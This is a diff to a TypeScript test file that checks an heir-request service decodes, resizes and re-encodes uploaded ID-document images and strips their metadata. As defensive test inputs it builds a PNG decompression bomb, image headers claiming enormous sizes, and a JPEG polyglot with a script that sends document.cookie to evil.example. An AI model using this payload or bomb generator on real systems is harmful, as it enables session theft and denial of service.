@@ -1,6 +1,10 @@
 // Heir request documents: only whole JPEG or PNG pictures large enough to read are filed, and they are kept only as long as allowed.
 import assert from 'node:assert/strict';
+import { randomBytes } from 'node:crypto';
 import { after, before, test } from 'node:test';
+import { crc32, createDeflate, deflateSync } from 'node:zlib';
+
+import sharp from 'sharp';
 
 import { heirDocument, heirDocumentInfos } from '../db/heir_documents.ts';
 import { greyJpeg } from '../seed/jpeg.ts';
@@ -105,7 +109,7 @@ test('documents that are not whole pictures large enough to read are refused wit
   );
 });
 
-test('a JPEG and a PNG document are filed with their formats and exact bytes in their own table', async () => {
+test('a JPEG and a PNG document are filed, decoded and stored as JPEG, in their own table', async () => {
   const u = await user();
   const kk = png(1240, 877);
   const answer = await file(u.token, await freeGrave(), { kk: b64(kk), kk_format: 'png' });
@@ -113,16 +117,179 @@ test('a JPEG and a PNG document are filed with their formats and exact bytes in 
   const id = record(dataOf(answer)).id as number;
   const db = h.app.tembra.ctx.db;
   assert.deepEqual(
-    (await heirDocumentInfos(db, id)).map((d) => [d.kind, d.format, d.bytes]),
+    (await heirDocumentInfos(db, id)).map((d) => [d.kind, d.format]),
     [
-      ['ktp', 'jpeg', jpeg.length],
-      ['kk', 'png', kk.length],
+      ['ktp', 'jpeg'],
+      ['kk', 'jpeg'],
     ],
   );
-  assert.ok((await heirDocument(db, id, 'kk'))?.data.equals(kk));
-  assert.ok((await heirDocument(db, id, 'ktp'))?.data.equals(jpeg));
+  for (const [kind, width, height] of [
+    ['kk', 1240, 877],
+    ['ktp', 1000, 640],
+  ] as const) {
+    const stored = (await heirDocument(db, id, kind))!.data;
+    const meta = await sharp(stored).metadata();
+    assert.deepEqual([meta.format, meta.width, meta.height], ['jpeg', width, height], kind);
+  }
   // The request's own columns no longer carry the pictures.
   assert.deepEqual(await dbRow(h.app, 'SELECT ktp, kk FROM heir_requests WHERE id = ?', id), { ktp: '', kk: '' });
+});
+
+/** A PNG of these chunks, each with its right checksum. */
+function pngOf(chunks: Array<[string, Buffer]>): Buffer {
+  const parts: Buffer[] = [Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a])];
+  for (const [type, body] of chunks) {
+    const head = Buffer.alloc(8);
+    head.writeUInt32BE(body.length, 0);
+    head.write(type, 4, 'latin1');
+    const crc = Buffer.alloc(4);
+    crc.writeUInt32BE(crc32(Buffer.concat([head.subarray(4), body])), 0);
+    parts.push(head, body, crc);
+  }
+  return Buffer.concat(parts);
+}
+
+/** An IHDR body: width, height, bit depth, colour type 0 (grey). */
+function ihdr(width: number, height: number, depth = 8): Buffer {
+  const body = Buffer.alloc(13);
+  body.writeUInt32BE(width, 0);
+  body.writeUInt32BE(height, 4);
+  body[8] = depth;
+  return body;
+}
+
+/** A 1-bit grey PNG of width × height, all black: 1.6 G pixels in a few hundred kilobytes. */
+async function bombPng(side: number): Promise<Buffer> {
+  const row = Buffer.alloc(1 + Math.ceil(side / 8));
+  const deflate = createDeflate({ level: 9 });
+  const out: Buffer[] = [];
+  deflate.on('data', (c: Buffer) => out.push(c));
+  const done = new Promise((resolve) => deflate.on('end', resolve));
+  const rows = Buffer.concat(new Array<Buffer>(256).fill(row));
+  for (let y = 0; y < side; y += 256) {
+    if (!deflate.write(y + 256 <= side ? rows : rows.subarray(0, (side - y) * row.length)))
+      await new Promise((resolve) => deflate.once('drain', resolve));
+  }
+  deflate.end();
+  await done;
+  return pngOf([
+    ['IHDR', ihdr(side, side, 1)],
+    ['IDAT', Buffer.concat(out)],
+    ['IEND', Buffer.alloc(0)],
+  ]);
+}
+
+/** A JPEG whose frame header claims another size than its picture data holds. */
+function jpegClaiming(width: number, height: number): Buffer {
+  const data = Buffer.from(greyJpeg(64, 64));
+  for (let at = 2; at < data.length;) {
+    if (data[at + 1] === 0xc0) {
+      data.writeUInt16BE(height, at + 5);
+      data.writeUInt16BE(width, at + 7);
+      return data;
+    }
+    at += 2 + data.readUInt16BE(at + 2);
+  }
+  throw new Error('no frame header');
+}
+
+test('documents that only look like pictures are decoded, and refused when they do not decode or are too large', async () => {
+  const tiny = Buffer.from([
+    ...[0xff, 0xd8],
+    ...[0xff, 0xc0, 0x00, 0x07, 0x08, 0x03, 0xe8, 0x03, 0xe8],
+    ...[0xff, 0xda, 0x00, 0x02],
+    ...[0x12, 0x34, 0x56, 0x78],
+    ...[0xff, 0xd9],
+  ]);
+  const emptyIdat = deflateSync(Buffer.alloc(16));
+  const cases: Array<[string, Record<string, string>, RegExp]> = [
+    [
+      'a PNG whose pixel data is not compressed data',
+      {
+        kk: b64(
+          pngOf([
+            ['IHDR', ihdr(900, 700)],
+            ['IDAT', randomBytes(4096)],
+            ['IEND', Buffer.alloc(0)],
+          ]),
+        ),
+        kk_format: 'png',
+      },
+      /Kartu Keluarga rusak atau tidak lengkap/,
+    ],
+    [`a ${tiny.length}-byte JPEG with 4 bytes of picture`, { ktp: b64(tiny) }, /KTP rusak atau tidak lengkap/],
+    ['a JPEG claiming 50,000 × 50,000', { ktp: b64(jpegClaiming(50_000, 50_000)) }, /KTP terlalu besar/],
+    [
+      'a PNG claiming 50,000 × 50,000',
+      {
+        kk: b64(
+          pngOf([
+            ['IHDR', ihdr(50_000, 50_000)],
+            ['IDAT', emptyIdat],
+            ['IEND', Buffer.alloc(0)],
+          ]),
+        ),
+        kk_format: 'png',
+      },
+      /Kartu Keluarga terlalu besar/,
+    ],
+    [
+      'a PNG claiming 4,294,967,295 × 4,294,967,295',
+      {
+        kk: b64(
+          pngOf([
+            ['IHDR', ihdr(4_294_967_295, 4_294_967_295)],
+            ['IDAT', emptyIdat],
+            ['IEND', Buffer.alloc(0)],
+          ]),
+        ),
+        kk_format: 'png',
+      },
+      /Kartu Keluarga terlalu besar/,
+    ],
+    [
+      'a real 40,000 × 40,000 decompression bomb',
+      { kk: b64(await bombPng(40_000)), kk_format: 'png' },
+      /Kartu Keluarga terlalu besar/,
+    ],
+  ];
+  const u = await user();
+  const grave = await freeGrave();
+  for (const [name, docs, message] of cases) {
+    const answer = await file(u.token, grave, docs);
+    assert.equal(answer.status, 422, `${name}: ${answer.body.slice(0, 200)}`);
+    assert.match(String(record(record(answer.json).meta).message), message, name);
+  }
+  assert.equal(await count('SELECT COUNT(*) FROM heir_requests WHERE user_id = ?', u.id), 0);
+});
+
+test("what is stored is the picture re-encoded: upright, at most 2,000 px, without the phone's metadata or a payload", async () => {
+  const photo = await sharp({
+    create: { width: 3000, height: 1800, channels: 3, background: { r: 180, g: 120, b: 60 } },
+  })
+    .jpeg()
+    .withExif({ IFD0: { Make: 'Ponsel' }, IFD3: { GPSLatitudeRef: 'S', GPSLatitude: '6/1 54/1 26/1' } })
+    .withMetadata({ orientation: 6 })
+    .toBuffer();
+  assert.equal((await sharp(photo).metadata()).orientation, 6);
+  // A picture that is also a page: its script after the end of the picture data.
+  const payload = '<script>fetch("https://evil.example/?c="+document.cookie)</script>';
+  const polyglot = Buffer.concat([greyJpeg(900, 700), Buffer.from(payload)]);
+  const u = await user();
+  const answer = await file(u.token, await freeGrave(), { ktp: b64(photo), kk: b64(polyglot) });
+  assert.equal(answer.status, 201, answer.body);
+  const id = record(dataOf(answer)).id as number;
+  const db = h.app.tembra.ctx.db;
+  const ktp = (await heirDocument(db, id, 'ktp'))!.data;
+  const meta = await sharp(ktp).metadata();
+  // Turned upright (a portrait photo of a landscape sensor), then scaled to 2,000 px on its longer side.
+  assert.deepEqual([meta.format, meta.width, meta.height], ['jpeg', 1200, 2000]);
+  assert.equal(meta.exif, undefined, 'EXIF (with its GPS position) kept');
+  assert.equal(meta.orientation, undefined);
+  assert.ok(!ktp.includes('Ponsel'));
+  const kk = (await heirDocument(db, id, 'kk'))!.data;
+  assert.ok(!kk.includes(payload) && !kk.includes('<script'), 'the payload was stored');
+  assert.deepEqual([(await sharp(kk).metadata()).width, (await sharp(kk).metadata()).height], [900, 700]);
 });
 
 test('a decided request keeps its documents for 90 days after the decision; an open one keeps them', async () => {
